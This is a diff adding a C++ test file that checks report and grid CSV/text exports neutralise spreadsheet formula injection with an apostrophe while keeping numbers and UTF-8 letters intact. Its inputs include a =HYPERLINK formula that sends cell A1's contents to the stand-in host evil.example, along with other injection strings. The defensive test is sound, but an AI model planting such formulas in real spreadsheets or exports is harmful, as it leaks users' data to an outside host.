@@ -1,0 +1,128 @@
+// The CSV and text exports as a spreadsheet reads them back: a text that
+// would be taken for a formula starts with an apostrophe, numbers stay
+// numbers, and every letter survives in UTF-8.
+#include "report/ReportTestEnv.h"
+#include "core/module1.h"
+#include "core/module1_text.h"
+#include "platform/report/Export.h"
+#include "platform/report/Render.h"
+#include "reports/frmExportGrid.h"
+#include "support/UiDriver.h"
+
+#include <QPushButton>
+#include <gtest/gtest.h>
+
+namespace orltest_ExportTextTest {
+
+using namespace orltest;
+
+const QString kLink = QStringLiteral("=HYPERLINK(\"http://evil.example/x?\"&A1,\"Click\")");
+const QString kLetters = QStringLiteral("\u0141\u00f3d\u017a Zentrale \u00f1 \u4e2d");
+
+// The names a clerk may type, each with what the file must hold in its place.
+const std::pair<QString, QString> kNames[] = {
+    {kLink, u'\'' + kLink},
+    {QStringLiteral("+1+2"), QStringLiteral("'+1+2")},
+    {QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
+    {QStringLiteral("@SUM(A1)"), QStringLiteral("'@SUM(A1)")},
+    {kLetters, kLetters},
+};
+
+void addNames(ReportEnv &env)
+{
+    env.db.exec(QStringLiteral("DELETE FROM tbRptFix"));
+    int day = 1;
+    for (const auto &[typed, written] : kNames)
+        env.db.cn().Execute(QStringLiteral("INSERT INTO tbRptFix VALUES ('C', ?, -5000, ?)"),
+                            {typed, QStringLiteral("2026-03-%1").arg(day++, 2, 10, QChar(u'0'))});
+}
+
+// The file as a spreadsheet opens it: UTF-8 after its byte-order mark.
+QString openedAsSpreadsheet(const QString &path, bool withMark = true)
+{
+    const QByteArray bytes = readAll(path);
+    EXPECT_EQ(bytes.startsWith("\xEF\xBB\xBF"), withMark) << path.toStdString();
+    return QString::fromUtf8(withMark ? bytes.mid(3) : bytes);
+}
+
+// Every line that holds one of the names begins its field with what the file
+// must hold, and no number was given an apostrophe.
+void expectNamesWritten(const QString &text, const QString &fieldStart)
+{
+    for (const auto &[typed, written] : kNames) {
+        SCOPED_TRACE(typed.toStdString());
+        QString quotedInCsv = written;
+        if (fieldStart == u"\"")
+            quotedInCsv.replace(u'"', QStringLiteral("\"\""));
+        else if (written.contains(u'"') || written.contains(u','))
+            quotedInCsv = u'"' + QString(quotedInCsv).replace(u'"', QStringLiteral("\"\"")) + u'"';
+        const QString expected = fieldStart == u"\"" ? u'"' + quotedInCsv : quotedInCsv;
+        EXPECT_TRUE(text.contains(QStringLiteral("\n") + expected) || text.contains(u',' + expected))
+            << text.toStdString();
+    }
+    // The amount: -0.50 as the report shows it, -5000 as the query holds it.
+    EXPECT_FALSE(text.contains(QStringLiteral("'-0")) || text.contains(QStringLiteral("'-5"))) << text.toStdString();
+    EXPECT_TRUE(text.contains(QStringLiteral(",-0.50")) || text.contains(QStringLiteral(",-5000")))
+        << text.toStdString();
+}
+
+TEST(ExportText, FormulasAreWrittenAsTextAndLettersKept)
+{
+    ReportEnv env;
+    addNames(env);
+    module1::OpenMainReport(module1::ReportPath(QStringLiteral("Groups.rpt")), {});
+    orl::report::Report &r = *module1::CurrentReport;
+    const orl::report::Document doc = r.render(env.db.cn());
+
+    const QString held = env.outPath(QStringLiteral("held.csv")), straight = env.outPath(QStringLiteral("straight.csv")),
+                  text = env.outPath(QStringLiteral("pages.txt")), rows = env.outPath(QStringLiteral("rows.csv"));
+    orl::report::exportCsv(doc, held);
+    orl::report::exportCsv(r, env.db.cn(), straight);
+    orl::report::exportText(doc, text);
+    orl::db::Recordset rs = env.db.cn().Open(QStringLiteral("SELECT Name, Amount FROM tbRptFix ORDER BY DocDate"));
+    orl::report::writeFile(rows, orl::report::recordsetCsv(rs, module1::Regional()));
+
+    for (const QString &csv : {held, straight}) {
+        SCOPED_TRACE(csv.toStdString());
+        expectNamesWritten(openedAsSpreadsheet(csv), QString());
+    }
+    EXPECT_EQ(readAll(held), readAll(straight));
+    {
+        SCOPED_TRACE("text");
+        const QString pages = openedAsSpreadsheet(text);
+        for (const auto &[typed, written] : kNames)
+            EXPECT_TRUE(pages.contains(QStringLiteral("\r\n") + written + u' ')) << typed.toStdString();
+        EXPECT_FALSE(pages.contains(QStringLiteral("'-0")));
+    }
+    {
+        SCOPED_TRACE("query rows");
+        expectNamesWritten(openedAsSpreadsheet(rows), QStringLiteral("\""));
+    }
+}
+
+TEST(ExportText, TheGridExportKeepsNumbersAndWritesFormulasAsText)
+{
+    ReportEnv env;
+    addNames(env);
+    const QString file = env.outPath(QStringLiteral("remit.csv"));
+    frmExportGrid w;
+    UiDriver ui;
+    ui.expectModal(QStringLiteral("frmExportGrid"), [&](QDialog *) {
+        w.cmdSaveAs->click();
+        w.cmdClose->click();
+    });
+    ui.expectModal(QStringLiteral("CommonDialog1"), saveAs(file));
+    ui.expectBox(QStringLiteral("You saved the data into ") + file);
+    w.ShowDialog(QStringLiteral("Bank Remittance Export"),
+                 QStringLiteral("SELECT Name, Amount FROM tbRptFix WHERE Name NOT LIKE '%Zentrale%' ORDER BY DocDate"));
+    EXPECT_TRUE(ui.done()) << ui.pending().toStdString();
+    // The bank's file keeps its code page; only the formulas change.
+    const QByteArray bytes = readAll(file);
+    EXPECT_EQ(bytes, QByteArray("Name,Amount\r\n"
+                                "\"'=HYPERLINK(\"\"http://evil.example/x?\"\"&A1,\"\"Click\"\")\",-5000\r\n"
+                                "'+1+2,-5000\r\n"
+                                "'-2+3,-5000\r\n"
+                                "'@SUM(A1),-5000"));
+}
+
+} // namespace orltest_ExportTextTest
